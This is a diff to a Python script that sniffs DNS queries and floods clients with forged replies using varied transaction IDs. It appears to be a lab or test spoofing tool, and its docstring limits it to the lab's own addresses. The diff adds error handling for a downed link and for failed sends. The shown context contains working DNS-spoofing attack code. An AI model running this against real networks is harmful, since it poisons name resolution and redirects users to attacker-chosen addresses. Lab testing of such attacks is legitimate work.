@@ -7,9 +7,11 @@
                                      FROM: another host on the link
 Stops on SIGTERM. Every packet goes only to the lab's own addresses."""
 
+import errno
 import socket
 import struct
 import sys
+import time
 
 FLOOD = 32  # forged replies per query
 
@@ -57,7 +59,13 @@ def spoof(server, source, ifname):
     dst = socket.inet_aton(server)
     n = 0
     while True:
-        pkt = sniff.recv(65536)
+        try:
+            pkt = sniff.recv(65536)
+        except OSError as ex:  # the link went down under us: wait for it
+            if ex.errno not in (errno.ENETDOWN, errno.ENXIO):
+                raise
+            time.sleep(0.1)
+            continue
         if len(pkt) < 28 or pkt[9] != 17 or pkt[16:20] != dst:
             continue
         ihl = (pkt[0] & 15) * 4
@@ -70,7 +78,10 @@ def spoof(server, source, ifname):
         for k in range(FLOOD):
             r = answer(q, 0, "198.51.100.%d" % (100 + k % 50), None if k == 0 else (txid + k) & 0xFFFF)
             if r:
-                out.sendto(r, client)
+                try:
+                    out.sendto(r, client)
+                except OSError:
+                    pass
         n += 1
         print("spoofed %d replies from %s to %s:%d (query %d)" % (FLOOD, source, client[0],
               client[1], n), flush=True)
